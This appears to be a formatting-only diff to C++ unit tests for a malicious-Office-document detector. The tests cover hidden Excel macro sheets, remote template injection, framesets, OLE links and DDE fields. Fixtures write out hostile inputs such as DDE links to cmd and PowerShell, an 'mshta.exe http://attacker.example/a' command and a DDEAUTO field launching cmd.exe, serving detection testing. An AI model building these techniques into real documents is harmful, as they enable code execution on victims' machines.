@@ -66,8 +66,9 @@ std::string workbook(const t::TempDir& dir, const std::vector<std::pair<std::str
   return path;
 }
 
-const std::pair<std::string, std::string> kHide = {"<sheet name=\"Macro1\" sheetId=\"2\" r:id=\"rId1\"/>",
-                                                   "<sheet name=\"Macro1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>"};
+const std::pair<std::string, std::string> kHide = {
+    "<sheet name=\"Macro1\" sheetId=\"2\" r:id=\"rId1\"/>",
+    "<sheet name=\"Macro1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>"};
 std::pair<std::string, std::string> nameAs(const std::string& name, const std::string& ref = "Macro1!$A$1") {
   return {"<definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName>",
           "<definedName name=\"" + name + "\">" + ref + "</definedName>"};
@@ -93,20 +94,29 @@ TEST(MacroSheetAutoRun, WhatStartsAHiddenMacroSheet) {
       {"another built-in name", {kHide, nameAs("_xlnm.Print_Area")}, {}, false},
       {"a reference without a sheet", {kHide, nameAs("_xlnm.Auto_Open", "$A$1")}, {}, false},
       {"a quoted sheet name",
-       {{kHide.first, "<sheet name=\"Macro 1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>"}, nameAs("_xlnm.Auto_Open", "'Macro 1'!$A$1")},
+       {{kHide.first, "<sheet name=\"Macro 1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>"},
+        nameAs("_xlnm.Auto_Open", "'Macro 1'!$A$1")},
        {},
        false},
-      {"no definedNames element", {kHide, {"<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>", ""}}, {}, false},
+      {"no definedNames element",
+       {kHide, {"<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>", ""}},
+       {},
+       false},
       {"a worksheet, not a macro sheet",
        {kHide},
        {{"http://schemas.microsoft.com/office/2006/relationships/xlMacrosheet\" Target=\"macrosheets/sheet1.xml",
-         "http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet\" Target=\"worksheets/sheet2.xml"}},
+         "http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet\" "
+         "Target=\"worksheets/sheet2.xml"}},
        false},
-      {"an absolute target", {kHide}, {{"Target=\"macrosheets/sheet1.xml\"", "Target=\"/xl/macrosheets/sheet1.xml\""}}, false},
+      {"an absolute target",
+       {kHide},
+       {{"Target=\"macrosheets/sheet1.xml\"", "Target=\"/xl/macrosheets/sheet1.xml\""}},
+       false},
       {"a second name for the same sheet comes too late to matter",
-       {kHide, nameAs("_xlnm.Auto_Open\">Macro1!$A$1</definedName><definedName name=\"_xlnm.Auto_Close")}, {}, true},
-      {"prefixed workbook elements",
-       {kHide, {"<sheets>", "<x:sheets>"}, {"</sheets>", "</x:sheets>"}}, {}, false},
+       {kHide, nameAs("_xlnm.Auto_Open\">Macro1!$A$1</definedName><definedName name=\"_xlnm.Auto_Close")},
+       {},
+       true},
+      {"prefixed workbook elements", {kHide, {"<sheets>", "<x:sheets>"}, {"</sheets>", "</x:sheets>"}}, {}, false},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.what);
@@ -138,10 +148,13 @@ TEST(MacroSheetAutoRun, FragmentsThatDoNotParseAreErrors) {
     std::string error;
   } cases[] = {
       {"definedNames end before its start",
-       {kHide, {"<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>",
-                "</definedNames><definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName>"}},
+       {kHide,
+        {"<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>",
+         "</definedNames><definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName>"}},
        "Tag: </definedNames> not found"},
-      {"a broken sheet element", {{kHide.first, "<sheet name=\"Macro1\" <r:id=\"rId1\"/>"}}, "XML syntax error at offset 67: Error parsing start element tag"},
+      {"a broken sheet element",
+       {{kHide.first, "<sheet name=\"Macro1\" <r:id=\"rId1\"/>"}},
+       "XML syntax error at offset 67: Error parsing start element tag"},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.what);
@@ -159,7 +172,8 @@ const char* kOleObject = "http://schemas.openxmlformats.org/officeDocument/2006/
 const char* kExternalLink = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/externalLinkPath";
 
 std::string docx(const t::TempDir& dir, std::vector<t::PkgMember> parts) {
-  std::vector<t::PkgMember> members = {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain())))};
+  std::vector<t::PkgMember> members = {
+      Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain())))};
   bool document = false;
   for (t::PkgMember& p : parts) {
     document = document || p.name == "word/document.xml";
@@ -172,7 +186,8 @@ std::string docx(const t::TempDir& dir, std::vector<t::PkgMember> parts) {
 }
 
 std::string settingsWith(const std::string& element) {
-  return t::XmlDecl() + "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom w:percent=\"100\"/>" + element + "</w:settings>";
+  return t::XmlDecl() + "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom w:percent=\"100\"/>" + element +
+         "</w:settings>";
 }
 
 std::vector<t::PkgMember> templateParts(const std::string& rels, const std::string& settings) {
@@ -190,12 +205,16 @@ TEST(OoxmlExtendAttack, TemplatesAndFramesets) {
        templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
        "MSWord.TemplateInjection.a"},
       {"a local template without macros",
-       templateParts(Rel("rId1", kAttached, "file:///C:/T/normal.dotx", "External"), settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")), ""},
+       templateParts(Rel("rId1", kAttached, "file:///C:/T/normal.dotx", "External"),
+                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+       ""},
       {"a local template with macros",
-       templateParts(Rel("rId1", kAttached, "FILE:///C:/T/evil.DOTM", "External"), settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+       templateParts(Rel("rId1", kAttached, "FILE:///C:/T/evil.DOTM", "External"),
+                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
        "MSWord.TemplateInjection.a"},
       {"the template not referenced",
-       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")), ""},
+       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")),
+       ""},
       {"only the first template relationship counts",
        templateParts(Rel("rId1", kAttached, http, "External") + Rel("rId2", kAttached, http, "External"),
                      settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")),
@@ -204,15 +223,21 @@ TEST(OoxmlExtendAttack, TemplatesAndFramesets) {
        templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId10\"/>")),
        "MSWord.TemplateInjection.a"},
       {"the id after the element's end",
-       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate/><w:x r:id=\"rId1\"/>")), ""},
+       templateParts(Rel("rId1", kAttached, http, "External"),
+                     settingsWith("<w:attachedTemplate/><w:x r:id=\"rId1\"/>")),
+       ""},
       {"the element at the very start",
        templateParts(Rel("rId1", kAttached, http, "External"), "<w:attachedTemplate r:id=\"rId1\"/>"), ""},
-      {"no settings part", {Part("word/_rels/settings.xml.rels", RelationshipsWith(Rel("rId1", kAttached, http, "External")))}, ""},
+      {"no settings part",
+       {Part("word/_rels/settings.xml.rels", RelationshipsWith(Rel("rId1", kAttached, http, "External")))},
+       ""},
       {"a frameset page from the web",
-       {Part("word/_rels/webSettings.xml.rels", RelationshipsWith(Rel("rId1", kFrame, "http://attacker.example/f.html", "External"))),
+       {Part("word/_rels/webSettings.xml.rels",
+             RelationshipsWith(Rel("rId1", kFrame, "http://attacker.example/f.html", "External"))),
         Part("word/webSettings.xml",
-             t::XmlDecl() + "<w:webSettings xmlns:w=\"w\" xmlns:r=\"r\"><w:frameset><w:frame><w:sourceFileName r:id=\"rId1\"/>"
-                            "</w:frame></w:frameset></w:webSettings>")},
+             t::XmlDecl() +
+                 "<w:webSettings xmlns:w=\"w\" xmlns:r=\"r\"><w:frameset><w:frame><w:sourceFileName r:id=\"rId1\"/>"
+                 "</w:frame></w:frameset></w:webSettings>")},
        "MSWord.Framesetolelink.a"},
   };
   for (const Case& c : cases) {
@@ -241,15 +266,17 @@ TEST(OoxmlExtendAttack, ScrambledNamesHaveTheirLengths) {
 
 std::string workbookWith(const t::TempDir& dir, const std::vector<t::PkgMember>& parts) {
   const std::string path = dir / "l.xlsx";
-  std::vector<t::PkgMember> members = {Part("[Content_Types].xml", ContentTypesWith(Override("/xl/workbook.xml", t::ExcelMain()))),
-                                       Part("xl/workbook.xml", "<workbook/>")};
+  std::vector<t::PkgMember> members = {
+      Part("[Content_Types].xml", ContentTypesWith(Override("/xl/workbook.xml", t::ExcelMain()))),
+      Part("xl/workbook.xml", "<workbook/>")};
   members.insert(members.end(), parts.begin(), parts.end());
   t::BuildPackage(path, {"", {}, members});
   return path;
 }
 
 std::string externalLink(const std::string& service, const std::string& topic) {
-  return t::XmlDecl() + "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><ddeLink ddeService=\"" +
+  return t::XmlDecl() +
+         "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><ddeLink ddeService=\"" +
          service + "\" ddeTopic=\"" + topic + "\"/></externalLink>";
 }
 
@@ -263,50 +290,73 @@ TEST(OoxmlExtendAttack, LinksAndFields) {
        [](const t::TempDir&) { return t::OpenXMLTestData("sample_with_external_link_to_doc.docx"); }, kOleLinkName},
       {"a workbook's external link to an encoded web address",
        [](const t::TempDir& d) {
-         return workbookWith(d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
-                                      RelationshipsWith(Rel("rId1", kOleObject, "HTTPS%3A//attacker.example/x.doc", "External")))});
+         return workbookWith(
+             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
+                      RelationshipsWith(Rel("rId1", kOleObject, "HTTPS%3A//attacker.example/x.doc", "External")))});
        },
        kOleLinkName},
       {"a slide's OLE object linked to a share",
        [](const t::TempDir& d) {
          const std::string path = d / "s.pptx";
-         t::BuildPackage(path, {"", {}, {Part("[Content_Types].xml", ContentTypesWith(Override("/ppt/presentation.xml", "p"))),
-                                         Part("ppt/slides/_rels/slide1.xml.rels", RelationshipsWith(Rel("rId1", kOleObject, "file://srv/share/http.doc")))}});
+         t::BuildPackage(path, {"",
+                                {},
+                                {Part("[Content_Types].xml", ContentTypesWith(Override("/ppt/presentation.xml", "p"))),
+                                 Part("ppt/slides/_rels/slide1.xml.rels",
+                                      RelationshipsWith(Rel("rId1", kOleObject, "file://srv/share/http.doc")))}});
          return path;
        },
        ""},
       {"a link that is no OLE object",
        [](const t::TempDir& d) {
-         return workbookWith(d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
-                                      RelationshipsWith(Rel("rId1", kExternalLink, "http://example.com/book.xlsx", "External")))});
+         return workbookWith(
+             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
+                      RelationshipsWith(Rel("rId1", kExternalLink, "http://example.com/book.xlsx", "External")))});
        },
        ""},
-      {"DDE to cmd", [](const t::TempDir& d) { return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml", externalLink("cmd", "/c calc.exe"))}); }, ""},
+      {"DDE to cmd",
+       [](const t::TempDir& d) {
+         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml", externalLink("cmd", "/c calc.exe"))});
+       },
+       ""},
       {"DDE to powershell starting a program",
        [](const t::TempDir& d) {
-         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml", externalLink(" PowerShell ", "-c start C:\\x\\payload.EXE"))});
+         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml",
+                                      externalLink(" PowerShell ", "-c start C:\\x\\payload.EXE"))});
        },
        kDDELinkName},
       {"DDE to a program without a program as topic",
-       [](const t::TempDir& d) { return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml", externalLink("c:\\w\\mshta.exe", "/c note"))}); }, ""},
+       [](const t::TempDir& d) {
+         return workbookWith(d,
+                             {Part("xl/externalLinks/externalLink1.xml", externalLink("c:\\w\\mshta.exe", "/c note"))});
+       },
+       ""},
       {"DDE to a program with a web address",
        [](const t::TempDir& d) {
-         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml", externalLink("mshta.exe http://attacker.example/a", "x"))});
+         return workbookWith(
+             d, {Part("xl/externalLinks/externalLink1.xml", externalLink("mshta.exe http://attacker.example/a", "x"))});
        },
        kDDELinkName},
       {"DDE in a part of another name",
-       [](const t::TempDir& d) { return workbookWith(d, {Part("xl/externalLinks/link.XML", externalLink("powershell", "a.exe"))}); }, ""},
+       [](const t::TempDir& d) {
+         return workbookWith(d, {Part("xl/externalLinks/link.XML", externalLink("powershell", "a.exe"))});
+       },
+       ""},
       {"DDEAUTO as Word writes it with leading blanks",
        [](const t::TempDir& d) {
          return docx(d, {Part("word/document.xml",
-                              t::WordDocument("<w:p><w:r><w:fldChar w:fldCharType=\"begin\"/></w:r><w:r><w:instrText xml:space=\"preserve\"> DDEAUTO "
-                                              "c:\\\\windows\\\\system32\\\\cmd.exe \"/k calc.exe\" </w:instrText></w:r></w:p>"))});
+                              t::WordDocument(
+                                  "<w:p><w:r><w:fldChar w:fldCharType=\"begin\"/></w:r><w:r><w:instrText "
+                                  "xml:space=\"preserve\"> DDEAUTO "
+                                  "c:\\\\windows\\\\system32\\\\cmd.exe \"/k calc.exe\" </w:instrText></w:r></w:p>"))});
        },
        kDDEAutoName},
       {"the shared DDE sample writes its field without xml:space",
        [](const t::TempDir&) { return t::OpenXMLTestData("dde-test.docx"); }, ""},
       {"DDEAUTO only in the text",
-       [](const t::TempDir& d) { return docx(d, {Part("word/document.xml", t::WordDocument(t::WordParagraph("DDEAUTO is a field")))}); }, ""},
+       [](const t::TempDir& d) {
+         return docx(d, {Part("word/document.xml", t::WordDocument(t::WordParagraph("DDEAUTO is a field")))});
+       },
+       ""},
       {"the harmless documents", [](const t::TempDir&) { return t::OpenXMLTestData("harmless-clean.docx"); }, ""},
   };
   for (const Case& c : cases) {
@@ -323,8 +373,10 @@ TEST(OoxmlExtendAttack, LinksAndFields) {
 std::string equationObject(size_t size) {
   t::CfbLayout layout;
   std::vector<uint8_t> cfb = t::BuildCfb(
-      t::CfbNode::Storage("Root Entry", {t::CfbNode::Stream("Equation Native", std::vector<uint8_t>(4096, 0x11))}), {}, &layout);
-  const uint8_t clsid[16] = {0x02, 0xCE, 0x02, 0x00, 0x00, 0x00, 0x00, 0x00, 0xC0, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x46};
+      t::CfbNode::Storage("Root Entry", {t::CfbNode::Stream("Equation Native", std::vector<uint8_t>(4096, 0x11))}), {},
+      &layout);
+  const uint8_t clsid[16] = {0x02, 0xCE, 0x02, 0x00, 0x00, 0x00, 0x00, 0x00,
+                             0xC0, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x46};
   std::copy(clsid, clsid + 16, cfb.begin() + layout.EntryOffset(0) + 80);
   std::string s(cfb.begin(), cfb.end());
   if (s.size() < size) s.resize(size, '\0');
